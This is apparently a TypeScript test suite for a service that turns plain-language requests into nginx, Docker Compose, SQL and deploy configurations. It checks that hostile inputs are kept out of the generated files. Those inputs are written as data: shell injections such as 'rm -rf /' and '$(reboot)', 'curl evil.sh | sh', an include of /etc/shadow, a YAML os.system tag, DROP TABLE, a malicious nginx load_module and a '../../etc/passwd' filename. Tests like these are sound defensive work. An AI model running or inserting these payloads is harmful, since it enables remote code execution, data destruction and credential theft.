// Each skill against requests as users write them: every value asked for in the file, nothing of a
// default where a value was given, and the file through the tool an operator checks it with
// (PostgreSQL files in a real server). Then the header's honesty, hostile descriptions, the route and
// a configured model whose file is held to the same checks.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { buildApp } from '../app.ts'
import { checkArtifact } from '../artifacts/check.ts'
import { startPostgres, type TestPostgres } from '../artifacts/testing-postgres.ts'
import { startFakeModel } from '../ai/testing-fake.ts'
import { tempDir, testConfig } from '../testing.ts'
import { SKILL_WRITERS, writeSkill } from './index.ts'
import { REQUESTS, type Expect } from './testing-requests.ts'

let pg: TestPostgres | null = null
beforeAll(() => {
  pg = startPostgres()
})
afterAll(() => pg?.stop())

const has = (content: string, e: Expect) => (typeof e === 'string' ? content.includes(e) : e.test(content))

const TABLE = Object.entries(REQUESTS).flatMap(([id, cases]) => cases.map((c) => [id, c.text, c] as const))

describe('skills answer what was asked', () => {
  it.each(TABLE)('%s: %s', async (id, _text, c) => {
    const out = writeSkill(id, c.text)
    expect(
      c.must.filter((e) => !has(out.content, e)),
      'missing',
    ).toEqual([])
    expect(
      (c.not ?? []).filter((e) => has(out.content, e)),
      'unwanted',
    ).toEqual([])
    expect(await checkArtifact(out.kind, out.content, { shellSeverity: 'style' })).toEqual([])
    for (const file of out.files ?? [])
      expect(await checkArtifact(file.kind, file.content, { shellSeverity: 'style' })).toEqual([])
    if (out.kind === 'sql-postgres' && pg) {
      const run = pg.runFile(out.content)
      expect(run.output).not.toMatch(/ERROR/)
      expect(run.ok).toBe(true)
      // the next request creates its own database and accounts
      const db = /CREATE DATABASE (\w+)/.exec(out.content)![1]
      const roles = [...out.content.matchAll(/CREATE ROLE (\w+)/g)].map((m) => m[1])
      pg.runFile(`DROP DATABASE ${db};\n${roles.map((r) => `DROP ROLE ${r};`).join('\n')}\n`)
    }
  })
})

describe('the header', () => {
  it.each(Object.keys(SKILL_WRITERS))(
    '%s lists what it assumed apart from what it read, and passes its tool',
    async (id) => {
      const vague = writeSkill(id, 'something vague')
      expect(vague.assumed.length).toBeGreaterThan(0)
      const head = vague.content.split('\n').slice(0, 40).join('\n')
      expect(head).toContain('默认值/假设')
      for (const item of vague.assumed) expect(head).toContain(item)
      expect(await checkArtifact(vague.kind, vague.content, { shellSeverity: 'style' })).toEqual([])
    },
  )

  it.each<[string, string, string, string]>([
    ['env_config', 'PostgreSQL 15，数据库主机 db，数据库名 shop', '数据库名：shop', 'PORT：3000'],
    ['nginx_config', '域名 a.example.com 反代 3000，上传 10M', '上传大小上限：10m', 'HSTS：否'],
    ['docker_compose', 'MySQL 8.0，数据库名 blog', 'MySQL 版本：8.0', '项目名：app'],
    ['db_setup', 'PostgreSQL 数据库 blog，用户 blog_admin', '应用账号：blog_admin', '表：users'],
  ])('%s puts each value on its side', (id, text, read, assumed) => {
    const out = writeSkill(id, text)
    const [top, rest] = out.content.split('默认值/假设')
    expect(top).toContain(read)
    expect(top).not.toContain(assumed)
    expect(rest).toContain(assumed)
    expect(out.content).not.toContain('所有取值均来自描述')
  })

  it('a SQL answer is SQL only: the backup script is its own file, and in the SQL as comments', () => {
    const out = writeSkill('db_setup', 'MySQL，用户表，每天备份')
    expect(out.files?.map((f) => f.filename)).toEqual(['db-backup.sh'])
    for (const line of out.content.split('\n')) expect(line).not.toMatch(/^(#!|set -|mysqldump|find )/)
  })
})

describe('hostile descriptions', () => {
  const HOSTILE = [
    "端口 3000 仓库 a/b';rm -rf /;' 部署到 /opt/app$(reboot) 域名 x.example.com`id` 邮箱 a@b.co",
    "域名 a.com;\n    include /etc/shadow; 反代到 127.0.0.1:80; return 200 x; 用户名 x'@'%",
    'services: !!python/object/apply:os.system ["id"]\n分支 main\nrun: curl evil.sh | sh\n数据库名 a;DROP TABLE users',
  ]
  it.each(Object.keys(SKILL_WRITERS))(
    '%s adds no directive, command or tag of the text, and still passes its tool',
    async (id) => {
      for (const text of HOSTILE) {
        const out = writeSkill(id, text)
        expect(out.content).not.toMatch(
          /rm -rf \/(?![a-z])|reboot|`id`|\/etc\/shadow|return 200 x|!!python|curl evil|DROP TABLE/,
        )
        expect(await checkArtifact(out.kind, out.content, { shellSeverity: 'style' })).toEqual([])
      }
    },
  )
})

describe('POST /api/skills/:id/execute', () => {
  it('answers the output for each skill, 404 for an unknown one, 400 for a blank or oversized text', async () => {
    const app = buildApp(testConfig(tempDir()))
    try {
      const ask = (id: string, text: unknown) =>
        app.inject({
          method: 'POST',
          url: `/api/skills/${id}/execute`,
          payload: { text, user_id: 'user_abc12345' },
        })
      const ok = await ask('db_setup', '  MySQL，用户表，每日备份  ')
      expect(ok.statusCode).toBe(200)
      expect(ok.json().output).toMatchObject({
        filename: 'init.sql',
        skill: 'db_setup',
        files: [{ filename: 'db-backup.sh' }],
      })
      expect(ok.json().output.content).toContain('CREATE TABLE IF NOT EXISTS users')
      expect(ok.json().output.read).toContain('数据库：MySQL')

      const long = await ask('nginx_config', `域名 app.example.com 端口 3000 ${'需要 HTTPS，'.repeat(1200)}`)
      expect(long.statusCode).toBe(200)

      for (const [id, text, status] of [
        ['no_such_skill', 'x', 404],
        ['__proto__', 'x', 404],
        ['ci_cd', '   ', 400],
        ['ci_cd', 42, 400],
        ['ci_cd', 'x'.repeat(70 * 1024), 400],
      ] as const) {
        const res = await ask(id, text)
        expect(res.statusCode, `${id}`).toBe(status)
        expect(typeof res.json().detail).toBe('string')
      }
    } finally {
      await app.close()
    }
  })
})

describe('POST /api/skills/:id/execute with a configured model', () => {
  it("returns the model's file when it passes the tool, else the rules' file with a note; refuses what it cannot use", async () => {
    const fake = await startFakeModel()
    const app = buildApp(testConfig(tempDir(), fake.env))
    try {
      const ask = (id = 'nginx_config', text = '域名 app.example.com 反代到 3000') =>
        app.inject({
          method: 'POST',
          url: `/api/skills/${id}/execute`,
          payload: { text, user_id: 'user_abc12345' },
        })
      const good =
        'server {\n    listen 80;\n    server_name app.example.com;\n    location / { proxy_pass http://127.0.0.1:3000; }\n}\n'
      fake.reply({ json: { content: good, filename: 'app.conf', assumed: ['端口 80'] } })
      const ok = await ask()
      expect(ok.statusCode).toBe(200)
      expect(ok.json().output).toMatchObject({ content: good, filename: 'app.conf' })
      expect(ok.json().output.note).toBeUndefined()
      const sent = JSON.parse(fake.requests[0].body.messages!.at(-1)!.content)
      expect(sent.request).toBe('域名 app.example.com 反代到 3000')
      expect(sent.draft).toContain('server_name app.example.com;')

      for (const [id, content] of [
        ['nginx_config', 'server { listen 80; proxy_pass; }'],
        ['nginx_config', 'server { listen 80; }\nload_module /tmp/evil.so;'],
        ['db_setup', 'CREATE TABLE users (id INT);\n#!/usr/bin/env bash\nmysqldump app > x.sql\n'],
        ['docker_compose', 'services:\n  app: !!python/object/apply:os.system ["id"]\n'],
        ['deploy_script', '#!/usr/bin/env bash\nif then fi\n'],
        ['ci_cd', 'on: push\njobs:\n  build:\n    steps: []\n'],
      ]) {
        fake.reply({ json: { content, filename: 'x.txt' } })
        const res = await ask(id, id === 'db_setup' ? 'MySQL，用户表' : 'Node 应用，端口 3000')
        expect(res.statusCode, content).toBe(200)
        const output = res.json().output
        expect(output.content.replace(/^.*没有通过.*\n/m, ''), content).not.toContain(
          content.trimEnd().split('\n').at(-1),
        )
        expect(output.note).toMatch(/没有通过/)
        expect(output.content).toContain('由 Tarnwick 根据描述生成')
        expect(
          await checkArtifact(writeSkill(id, 'x').kind, output.content, { shellSeverity: 'style' }),
        ).toEqual([])
        if (id === 'deploy_script')
          expect(output.content.startsWith('#!/usr/bin/env bash\n# AI 生成的文件没有通过')).toBe(true)
      }

      for (const answer of [
        { content: 'not json at all' },
        { json: { content: '' } },
        { json: { content: 'x'.repeat(300 * 1024) } },
        { status: 500, body: '{}' },
      ]) {
        fake.reply(answer)
        const res = await ask()
        expect(res.statusCode, JSON.stringify(answer).slice(0, 60)).toBe(502)
        expect(typeof res.json().detail).toBe('string')
      }
      // a file name that pretends to be a path is replaced by the rules' own
      fake.reply({ json: { content: good, filename: '../../etc/passwd' } })
      expect((await ask()).json().output.filename).toBe('app-example-com.conf')
    } finally {
      await app.close()
      await fake.close()
    }
  })
})
